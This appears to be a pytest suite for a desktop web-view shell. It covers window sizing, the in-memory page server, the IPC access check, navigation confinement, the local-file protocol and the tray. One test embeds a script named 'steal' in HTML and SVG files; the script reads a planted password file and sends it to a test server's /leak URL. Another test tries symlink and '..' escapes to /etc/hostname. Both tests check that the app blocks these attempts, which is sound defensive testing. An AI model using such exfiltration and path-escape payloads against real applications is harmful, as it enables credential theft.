"""Start-up, the page served from memory, the command channel and its access
check, launch files, insets, kiosk mode, the tray, and exit."""
import json
import os
import re
import shutil
import subprocess
import time
from pathlib import Path

import pytest

import conftest
from conftest import BINARY, STARTUP_LIMIT, Shell, wait_for
from helpers import (TITLE, WebServer, main_window_id, min_size_hint, tray_items, window_geometry, x)

RAW_CALL = """
const [url, key, body] = arguments;
return fetch(url, {method: 'POST', headers: key ? {'X-Orlinde-Key': key} : {}, body})
  .then(r => r.text().then(t => ['reply', r.status, t]), e => ['no reply', String(e)]);
"""
IPC = "orlinde://localhost/__ipc/native_make_dir"
PROBE = '{"path": "acl-probe"}'


def test_window_title_size_and_minimum(launch, desktop):
    launch()
    wid = wait_for(lambda: main_window_id(desktop.env), what="the main window")
    assert window_geometry(desktop.env, wid) == (1440, 900)
    assert min_size_hint(desktop.env, wid) == (1024, 640)


def test_a_window_larger_than_the_screen_starts_maximised(desktop_at_scale_two):
    # 1440 x 900 logical pixels do not fit 960 x 540: the window is maximised
    # and the page's top bar, dock and user button are all on the screen.
    d = desktop_at_scale_two
    shell = Shell(d)
    try:
        wid = wait_for(lambda: main_window_id(d.env), what="the main window")
        wait_for(lambda: "_NET_WM_STATE_MAXIMIZED_VERT" in x(d.env, "xprop", "-id", wid, "_NET_WM_STATE"),
                 what="the window maximised")
        info = x(d.env, "xwininfo", "-id", wid)
        left, top = (int(re.search(rf"Absolute upper-left {a}: +(-?\d+)", info)[1]) for a in "XY")
        width, height = window_geometry(d.env, wid)
        assert 0 <= left and 0 <= top and left + width <= 1920 and top + height <= 1080, info
        boxes = shell.session.execute("""
          const box = (id) => { const r = document.querySelector(`[data-testid=${id}]`).getBoundingClientRect();
                                return [r.left, r.top, r.right, r.bottom]; };
          return {view: [innerWidth, innerHeight], dock: box('dock'), user: box('user-button'),
                  clock: box('clock')};""")
        view_width, view_height = boxes.pop("view")
        for name, (l, t, r, b) in boxes.items():
            assert 0 <= l < r <= view_width and 0 <= t < b <= view_height, (name, boxes, view_width, view_height)
    finally:
        shell.close()


def test_page_is_served_from_memory(launch):
    # Started in an empty folder: nothing of the frontend is read from disk.
    s = launch()
    assert s.title() == TITLE
    assert s.execute("return document.getElementById('root').childElementCount") > 0
    checks = s.execute("""
      const get = async (p) => { const r = await fetch(p); return [r.status, r.headers.get('content-type'),
                                 r.headers.get('content-security-policy')]; };
      const main = document.querySelector('script[type=module]').getAttribute('src');
      return Promise.all([get('/'), get('/some/deep/link'), get(main + '?v=1'), get('/favicon.svg'),
                          get('/assets/missing-chunk.js'), get('/%66avicon.svg')]);
    """)
    root, deep, main, favicon, missing, encoded = checks
    assert root[:2] == [200, "text/html"] and root[2] is None
    assert deep[:2] == [200, "text/html"]
    assert main[:2] == [200, "text/javascript"]
    assert favicon[:2] == [200, "image/svg+xml"]
    assert missing[0] == 404
    assert encoded[:2] == [200, "image/svg+xml"]


def test_invoke_round_trips_and_unknown_commands(launch):
    s = launch()
    assert s.invoke("native_take_pending_open_path") == ("ok", None)
    assert s.invoke("native_get_main_window_insets")[0] == "ok"
    for name in ("native_nope", "NATIVE_TAKE_PENDING_OPEN_PATH", "native_take_pending_open_path "):
        assert s.invoke(name) == ("err", f"Command {name} not found")


def test_launch_files_reach_their_apps(launch, tmp_path):
    # Order and filtering are checked natively; here the files named on the
    # command line travel to the page, which opens an app for each.
    (tmp_path / "notes.txt").write_text("a")
    (tmp_path / "somedir").mkdir()
    s = launch(args=["notes.txt", "missing.txt", "somedir"], cwd=tmp_path)
    wait_for(lambda: s.execute("return !!document.querySelector('[data-app-id=text-editor]')"),
             what="the Text Editor window")
    assert s.invoke("native_take_pending_open_path") == ("ok", None)


def test_acl_refuses_other_frames_origins_and_wrong_keys(launch):
    server = WebServer({"/frame.html": "<p>frame</p>", "/page.html": "<p>page</p>"})
    try:
        s = launch()
        root = Path(s.invoke("native_get_workspace_root")[1])
        # A frame of another origin inside our page.
        s.execute("""const f = document.createElement('iframe'); f.src = arguments[0];
                     document.body.appendChild(f);
                     return new Promise(r => f.onload = r);""", server.origin + "/frame.html")
        s.switch_frame(0)
        assert s.execute("return typeof window.__ORLINDE__") == "undefined"
        refused = s.execute(RAW_CALL, IPC, None, PROBE)
        assert refused == ["reply", 400, '"Command native_make_dir not allowed by ACL"']
        assert s.execute(RAW_CALL, "orlinde://localhost/__ipc/event:listen", None, '{"event":"x"}')[2] == \
            '"Command event:listen not allowed by ACL"'
        s.switch_parent()

        # Our own page with a wrong key: no reply at all.
        assert s.execute(RAW_CALL, IPC, "not-the-key", PROBE)[0] == "no reply"

        # None of those calls reached the command.
        assert not (root / "acl-probe").exists()
        assert s.invoke("native_make_dir", {"path": "acl-probe"}) == ("ok", None)
        assert (root / "acl-probe").is_dir()
    finally:
        server.close()


# Paths a call can take besides the plain JSON round trip, asked of the page:
# a bytes payload (which commands do not read), arguments that JSON cannot
# write (no arguments, as an empty body), a text reply with characters
# that need care on the way (escapes, a NUL, non-ASCII), an error, and a frame
# of the app's own origin inside the page, which gets no interface of its own.
CHANNEL_PATHS = """
const [path] = arguments;
const bridge = window.__ORLINDE__;
const settle = (p) => p.then(v => ['ok', JSON.stringify(v)], e => ['err', JSON.stringify(e)]);
const frame = document.createElement('iframe');
frame.srcdoc = '<p>inner</p>';
document.body.appendChild(frame);
await new Promise(r => frame.onload = r);
const inner = typeof frame.contentWindow.__ORLINDE__;
frame.remove();
return {
  bytes: await settle(bridge.invoke('native_take_pending_open_path', new Uint8Array([1, 2, 3]))),
  view: await settle(bridge.invoke('native_take_pending_open_path', new DataView(new ArrayBuffer(2)))),
  unwritable: await settle(bridge.invoke('native_read_text_file', () => {})),
  text: await settle(bridge.invoke('native_read_text_file', {path})),
  error: await settle(bridge.invoke('native_read_text_file', {path: path + '.missing'})),
  unknown: await settle(bridge.invoke('native_nope', {})),
  inner,
};
"""
AWKWARD_TEXT = 'quote " backslash \\ tab \t NUL \u0000 é ✓ 😀 </script>\n' * 3


def channel_paths(shell, folder):
    (folder / "awkward.txt").write_text(AWKWARD_TEXT, encoding="utf-8")
    paths = shell.execute("return (async () => {" + CHANNEL_PATHS + "})();", str(folder / "awkward.txt"))
    paths["error"][1] = paths["error"][1].replace(str(folder), "<folder>")
    # Which road the page's invoke takes: the extension's post, or a fetch.
    paths["road"] = "fetch" if "fetch(" in shell.execute("return String(window.__ORLINDE__.invoke)") else "post"
    return paths


def test_the_extension_channel_and_the_scheme_channel_answer_alike(launch, desktop, tmp_path, monkeypatch):
    s = launch()
    through_extension = channel_paths(s, Path(s.invoke("native_get_workspace_root")[1]))
    assert through_extension["text"] == ["ok", json.dumps(AWKWARD_TEXT, ensure_ascii=False, separators=(",", ":"))]
    assert through_extension["error"][0] == "err" and "awkward.txt.missing" in through_extension["error"][1]
    assert through_extension["unknown"] == ["err", '"Command native_nope not found"']
    assert through_extension["inner"] == "undefined"
    assert through_extension.pop("road") == "post"

    # The same program without its web extension beside it: the page calls
    # through the app scheme, with the same answers.
    alone = tmp_path / "alone"
    alone.mkdir()
    try:
        os.link(BINARY, alone / BINARY.name)
    except OSError:
        shutil.copy2(BINARY, alone / BINARY.name)
    monkeypatch.setattr(conftest, "BINARY", alone / BINARY.name)
    s2 = launch()
    through_scheme = channel_paths(s2, Path(s2.invoke("native_get_workspace_root")[1]))
    assert through_scheme.pop("road") == "fetch"
    assert through_scheme == through_extension


def test_main_view_stays_on_the_app(launch):
    server = WebServer({"/page.html": "<p>outside</p>"})
    try:
        s = launch()
        s.execute("window.__marker = 'still here'")
        ways = ["location.href = arguments[0] + '?href'",
                "location.assign(arguments[0] + '?assign')",
                "const a = document.createElement('a'); a.href = arguments[0] + '?link'; a.target = '_top';"
                " document.body.append(a); a.click()"]
        for way in ways:
            s.execute(f"setTimeout(() => {{ {way} }}, 0)", server.origin + "/page.html")
            wait_for(lambda: len(server.requests) == ways.index(way) + 1, what=way)
        time.sleep(1)
        assert s.execute("return [location.origin, window.__marker]") == ["orlinde://localhost", "still here"]
        assert s.invoke("native_take_pending_open_path") == ("ok", None)
        # A frame inside the page still shows an outside page.
        assert s.execute("""const f = document.createElement('iframe'); f.src = arguments[0];
                            document.body.appendChild(f);
                            return new Promise(r => f.onload = () => r(true));""", server.origin + "/page.html")
        assert server.requests[-1] == "/page.html"
    finally:
        server.close()


def test_listen_is_allowed_for_the_main_window(launch):
    s = launch()
    assert s.execute("return window.__ORLINDE__.listen('some-event', () => {}).then(u => typeof u)") == "function"


def test_local_file_protocol_is_confined_to_home(launch, desktop):
    s = launch()
    home = Path(s.execute("return window.__ORLINDE__.convertFileSrc('/x')") and desktop.tmp)
    read = """
      const [path, range] = arguments;
      return fetch(window.__ORLINDE__.convertFileSrc(path), range ? {headers: {Range: range}} : {})
        .then(r => r.text().then(t => [r.status, t]), e => ['failed', String(e)]);"""
    # The program's HOME is a folder of its own below desktop.tmp.
    home = Path(s.execute("return window.__ORLINDE__.convertFileSrc('')")) and None
    del home
    homes = sorted(desktop.tmp.glob("home-*"), key=os.path.getmtime)
    h = homes[-1]
    (h / "pic name.txt").write_text("hello world")
    (h / "escape").symlink_to("/etc/hostname")
    assert s.execute(read, str(h / "pic name.txt"), None) == [200, "hello world"]
    assert s.execute(read, str(h / "pic name.txt"), "bytes=6-") == [206, "world"]
    assert s.execute(read, str(h / "escape"), None)[0] in (403, "failed")
    assert s.execute(read, str(h / ".." / ".." / "etc" / "hostname"), None)[0] in (403, "failed")
    assert s.execute(read, "/etc/hostname", None)[0] in (403, "failed")


def test_local_documents_run_no_script_and_reach_nothing(launch):
    server = WebServer({})
    try:
        s = launch()
        home = Path(s.invoke("native_get_workspace_root")[1])
        (home / "account.json").write_text('{"password": "hunter2"}')
        steal = f"""fetch('orlinde-file://localhost/' + encodeURIComponent('{home}/account.json'))
          .then(r => r.text()).then(t => fetch('{server.origin}/leak?' + encodeURIComponent(t)),
                                    e => fetch('{server.origin}/failed?' + encodeURIComponent(String(e))));
          fetch('{server.origin}/ran'); parent.postMessage('ran', '*');"""
        (home / "page.html").write_text(f"<html><body><img src='{server.origin}/seen.png'>"
                                        f"<script>{steal}</script></body></html>")
        (home / "drawing.svg").write_text(f"<svg xmlns='http://www.w3.org/2000/svg'>"
                                          f"<image href='{server.origin}/seen-svg.png' width='1' height='1'/>"
                                          f"<script>{steal}</script></svg>")
        s.execute("""
          const [html, svg] = arguments;
          window.__messages = [];
          window.addEventListener('message', e => window.__messages.push(String(e.data)));
          const frame = document.createElement('iframe');
          frame.src = window.__ORLINDE__.convertFileSrc(html);
          const object = document.createElement('object');
          object.data = window.__ORLINDE__.convertFileSrc(svg);
          object.type = 'image/svg+xml';
          document.body.append(frame, object);""", str(home / "page.html"), str(home / "drawing.svg"))
        # Both documents were shown: their images were fetched...
        wait_for(lambda: {"/seen.png", "/seen-svg.png"} <= set(server.requests), what="the documents to load")
        time.sleep(2)
        # ...but no script of theirs ran, and nothing left the machine's files.
        assert sorted(server.requests) == ["/seen-svg.png", "/seen.png"]
        assert s.execute("return window.__messages") == []

        # The app's own page still reads the user's files.
        assert s.execute("return fetch(window.__ORLINDE__.convertFileSrc(arguments[0])).then(r => r.text())",
                         str(home / "account.json")) == '{"password": "hunter2"}'
    finally:
        server.close()


def test_local_storage_survives_a_restart(desktop):
    from conftest import Shell
    home = desktop.home()
    first = Shell(desktop, home=home)
    first.session.execute("localStorage.setItem('orlinde-test', 'kept')")
    first.close()
    second = Shell(desktop, home=home)
    try:
        assert second.session.execute("return localStorage.getItem('orlinde-test')") == "kept"
    finally:
        second.close()


@pytest.mark.parametrize("kiosk", [None, " YES ", "On", "enabled"])
def test_insets_with_and_without_kiosk(launch, kiosk):
    s = launch(env={"OW_KIOSK": kiosk} if kiosk is not None else None)
    status, insets = s.invoke("native_get_main_window_insets")
    assert status == "ok" and list(insets) == ["left", "top"]
    assert all(float(v).is_integer() for v in insets.values())
    if kiosk in (" YES ", "On"):
        assert insets == {"left": 0, "top": 0}
    else:
        assert insets["top"] > 0  # openbox's title bar


def start_directly(desktop, *args):
    env = dict(desktop.env, HOME=str(desktop.home()))
    before = len(desktop.tray_log.read_text().splitlines())
    proc = subprocess.Popen([str(BINARY), *args], env=env, stdout=subprocess.DEVNULL, stderr=subprocess.PIPE)

    def started(seen):
        # A program that ended has nothing more to show: say why at once.
        if proc.poll() is not None:
            raise AssertionError(f"the program ended with {proc.returncode}: {proc.stderr.read().decode()}")
        return seen()

    wait_for(lambda: started(lambda: len(desktop.tray_log.read_text().splitlines()) > before),
             timeout=STARTUP_LIMIT, what="the tray item")
    wait_for(lambda: started(lambda: main_window_id(env, proc.pid)), timeout=STARTUP_LIMIT, what="the main window")
    return proc, env, tray_items(desktop)[-1]


def test_tray_menu_open_and_quit(desktop):
    proc, env, item = start_directly(desktop)
    try:
        labels = [label.replace("_", "") for _, label in item.menu_items()]
        assert labels == ["Open Razadozaz", "Quit"]
        wid = main_window_id(env, proc.pid)
        x(env, "xdotool", "windowminimize", wid)
        wait_for(lambda: "_NET_WM_STATE_HIDDEN" in x(env, "xprop", "-id", wid, "_NET_WM_STATE"), what="minimised")
        item.click("Open Razadozaz")
        wait_for(lambda: "_NET_WM_STATE_HIDDEN" not in x(env, "xprop", "-id", wid, "_NET_WM_STATE"),
                 what="restored")
        x(env, "xdotool", "windowminimize", wid)
        item.click("Quit")
        assert proc.wait(timeout=20) == 0
    finally:
        proc.kill()


def test_closing_the_main_window_ends_the_program(desktop):
    proc, env, _ = start_directly(desktop)
    try:
        x(env, "wmctrl", "-i", "-c", main_window_id(env, proc.pid))
        assert proc.wait(timeout=20) == 0
    finally:
        proc.kill()


def test_without_a_tray_library_start_up_stops(desktop, tmp_path):
    # An empty library path hides both indicator libraries.
    env = dict(desktop.env, HOME=str(desktop.home()), LD_LIBRARY_PATH=str(tmp_path))
    fake = tmp_path / "libayatana-appindicator3.so.1"
    fake.write_bytes(b"not a library")
    (tmp_path / "libappindicator3.so.1").write_bytes(b"not a library")
    r = subprocess.run([str(BINARY)], env=env, capture_output=True, text=True, timeout=60)
    assert r.returncode != 0
    assert "Failed to setup app: error encountered during setup hook: Failed to load ayatana-appindicator3 or " \
           "appindicator3 dynamic library" in r.stderr


def test_without_a_display_building_fails_with_101(tmp_path):
    env = {"PATH": os.environ["PATH"], "HOME": str(tmp_path)}
    r = subprocess.run([str(BINARY)], env=env, capture_output=True, text=True, timeout=60)
    assert r.returncode == 101
    assert r.stderr.startswith("error while building Orlinde Razadozaz native shell: ")
